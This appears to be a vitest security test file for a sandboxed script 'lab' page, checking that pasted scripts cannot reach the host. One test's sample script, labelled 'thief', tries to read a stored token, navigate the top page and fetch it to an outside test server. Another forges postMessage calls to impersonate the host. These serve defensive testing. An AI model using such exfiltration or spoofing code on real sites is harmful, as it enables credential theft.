// The card lab's background page on its own origin: scripts cannot reach the studio, forged messages
// are not heard either way, blocked network attempts show up per script, and module imports follow the origin.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { consoleOf, inScript, loadStaged, openLab, paste, startLabSuite, waitForLine, type LabSuite } from './card-lab-page';
import { startOutsideServer, type OutsideServer } from './harness';
import type { TestWindow } from './test-window';

/**
 * Stored in the studio's `localStorage` and also sent in the query of a fetch. If it shows up in a
 * console line or in the diagnostics, it has leaked.
 */
const TOKEN = 'SECRET-lab-token-51c2';

/**
 * Both are shared by the whole file. `outside.hits` belongs to the server and not to a page, so a
 * request made in any test would be recorded there.
 */
let suite: LabSuite;
let outside: OutsideServer;

beforeAll(async () => {
  suite = await startLabSuite();
  // The "outside server": another origin on loopback that records whatever reaches it.
  outside = await startOutsideServer();
});
// The suite is closed first, which ends the browser before the server it might still be calling.
// Each close is optional because `beforeAll` may have failed between the two starts.
afterAll(async () => {
  await suite?.close();
  await outside?.close();
});

describe('containment', () => {
  it("a script reaches neither the studio's page nor its storage, cannot navigate it, and its try to post out is blocked and shown", async () => {
    const lab = await openLab(suite);
    const { page } = lab;
    await page.evaluate((t) => localStorage.setItem('qx-token', t), TOKEN);
    await paste(
      page,
      '窃贼',
      `const tries = {
         topDocument: () => top.document.title,
         topStorage: () => top.localStorage.getItem('qx-token'),
         grandparentHost: () => typeof parent.parent.__qxCardLab,
         ownStorage: () => String(parent.localStorage.getItem('qx-token')),
         navigate: () => { top.location.href = '${outside.url}/nav'; return 'navigated'; },
         opened: () => String(open('${outside.url}/open?t=${TOKEN}')),
       };
       for (const [k, f] of Object.entries(tries)) { try { console.log(k, '=', f()); } catch (e) { console.log(k, '!', e.name); } }
       fetch('${outside.url}/fetch?t=${TOKEN}').catch(() => console.log('fetch failed'));
       parent.fetch('${outside.url}/parent-fetch').catch(() => {});`,
    );
    await paste(page, '邻居', `replaceScriptButtons([{ name: '还在', visible: true }]); eventOnButton('还在', () => console.log('邻居还在'));`);
    expect(await loadStaged(page)).toEqual({ 窃贼: 'ok', 邻居: 'ok' });
    await waitForLine(page, '窃贼', 'fetch failed');
    const lines = await consoleOf(page, '窃贼');
    expect(lines.slice(0, 5)).toEqual([
      '[窃贼] topDocument ! SecurityError',
      '[窃贼] topStorage ! SecurityError',
      '[窃贼] grandparentHost ! SecurityError',
      '[窃贼] ownStorage = null',
      expect.stringMatching(/^\[窃贼\] navigate ! (SecurityError|TypeError)$/),
    ]);
    expect(lines).toContain('[窃贼] opened = null');
    // The diagnostics panel names the blocked attempt by its origin only.
    await page.waitForFunction(() => (document.querySelector('section.script[data-script-id="窃贼"] .diagnostics')?.textContent ?? '').includes('network:connect-src'));
    await page.waitForFunction(() => (document.querySelector('section.script[data-script-id="窃贼"] .diagnostics')?.textContent ?? '').includes('network:open'));
    const shown = await page.textContent('section.script[data-script-id="窃贼"] .diagnostics');
    expect(shown).toContain(outside.url);
    expect(shown).not.toContain(TOKEN);
    await page.waitForTimeout(300);
    expect(outside.hits).toEqual([]);
    expect(page.url()).toContain('/dev/cards.html');

    await page.click('section.script[data-script-id="邻居"] .buttons button');
    await waitForLine(page, '邻居', '邻居还在');
    expect(lab.errors).toEqual([]);
    await lab.close();
  });

  it('messages that do not come from the other side as it is are ignored both ways', async () => {
    const lab = await openLab(suite);
    const { page } = lab;
    await paste(page, '冒充', `console.log('ready');`);
    await loadStaged(page);
    const callsBefore = await page.evaluate(() => (window as unknown as TestWindow).__qxCardLab.host().calls.length);
    // A script page posting to the studio as if it were the background page: wrong source.
    await inScript(lab, '冒充', `top.postMessage({ qx: 'qx-studio-page', kind: 'call', id: 999, api: 'setVariables', args: '{"scope":"chat","variables":{"owned":1}}' }, '*')`);
    await inScript(lab, '冒充', `top.postMessage({ qx: 'qx-studio-page', kind: 'overlay', rects: '[[0,0,375,640]]' }, '*')`);
    // A script page posting to the background page as if it were the studio: wrong source and origin.
    await inScript(
      lab,
      '冒充',
      `window.heard = 0; parent.addEventListener('message', () => heard++);
       parent.postMessage({ qx: 'qx-studio-host', kind: 'event', name: 'forged', payload: '1' }, '*');
       eventOn('forged', () => console.log('forged event ran'));`,
    );
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as TestWindow).__qxCardLab.host().calls.length)).toBe(callsBefore);
    expect(await page.evaluate(() => (window as unknown as TestWindow).__qxCardLab.host().state.chatVars)).toEqual({});
    expect(await page.evaluate(() => (window as unknown as TestWindow).__qxCardLab.rects())).toEqual([]);
    expect(await inScript(lab, '冒充', 'heard')).toBe(1);
    expect(await consoleOf(page, '冒充')).toEqual(['[冒充] ready']);
    // The real route still works: a host event the studio sends runs the listener.
    await page.evaluate(() => (window as unknown as TestWindow).__qxCardLab.host().emitEvent('forged', '1'));
    await waitForLine(page, '冒充', 'forged event ran');
    await lab.close();
  });

  it('the background page refuses to be framed by any other origin and will not talk to a parent it was not told of', async () => {
    const page = await suite.browser.newPage();
    const res = await page.goto(`${suite.background.url}/background.html`);
    expect(res?.headers()['content-security-policy']).toBe(`frame-ancestors ${suite.studio.url}`);
    // Opened on its own, the page has no lab to talk to and says so; its loader still installs.
    const lines: string[] = [];
    page.on('console', (m) => lines.push(m.text()));
    await page.reload();
    await page.waitForFunction(() => typeof (window as unknown as TestWindow).__qxLoadScripts === 'function');
    expect(await page.evaluate(() => typeof (window as unknown as TestWindow).__qxHostTransport)).toBe('undefined');
    expect(lines.some((l) => l.startsWith('[qxlab] 后台页没有可信的工作台来源'))).toBe(true);
    await page.close();
  });
});

describe('module scripts in the lab', () => {
  it('import files served by the background origin; imports from the studio origin fail with the import text; timeouts and trailing comments as documented', async () => {
    const lab = await openLab(suite);
    const { page } = lab;
    // Set before loading, so that the script that never finishes fails soon instead of holding up
    // the test.
    await page.fill('#module-timeout', '800');
    // The source ends in a line comment, which would swallow anything the loader appended on the
    // same line.
    await paste(page, '本地', `import { answer } from '/files/answer.js';\nconsole.log('answer', answer); // 末尾注释`);
    // Names the same fixture the background origin serves under `/files`, so what differs between
    // the two imports is the origin.
    await paste(page, '外站', `import { answer } from '${suite.studio.url}/test/fixtures/background/mods/answer.js';\nconsole.log(answer);`);
    // The `export` makes this a module, which allows the top-level `await`. Its promise never
    // settles, so only the time limit can end the load.
    await paste(page, '不完', `export {};\nawait new Promise(() => {});`);
    await paste(page, '普通', `console.log('plain ok')`);
    // The boxes follow the order of pasting: the three sources with `import` or `export` are
    // ticked without any click, the plain one is not.
    expect(await page.$$eval('#staged li[data-staged-id] input[type=checkbox]', (l) => l.map((i) => (i as HTMLInputElement).checked))).toEqual([true, true, true, false]);
    // Each failure stays with its own script, and the plain script pasted after the one that times
    // out still loads.
    expect(await loadStaged(page)).toEqual({ 本地: 'ok', 外站: 'failed', 不完: 'failed', 普通: 'ok' });
    expect(await page.textContent('section.script[data-script-id="外站"] .result pre')).toBe('引用的网上组件没能载入（未授权的来源、下载失败或版本锁缓存缺失，详见诊断）');
    expect(await page.textContent('section.script[data-script-id="不完"] .result pre')).toBe('脚本载入超时（网上组件下载太慢）');
    expect(await consoleOf(page, '本地')).toEqual(['[本地] answer 42']);
    expect(await consoleOf(page, '普通')).toEqual(['[普通] plain ok']);
    expect(lab.errors).toEqual([]);
    await lab.close();
  });
});
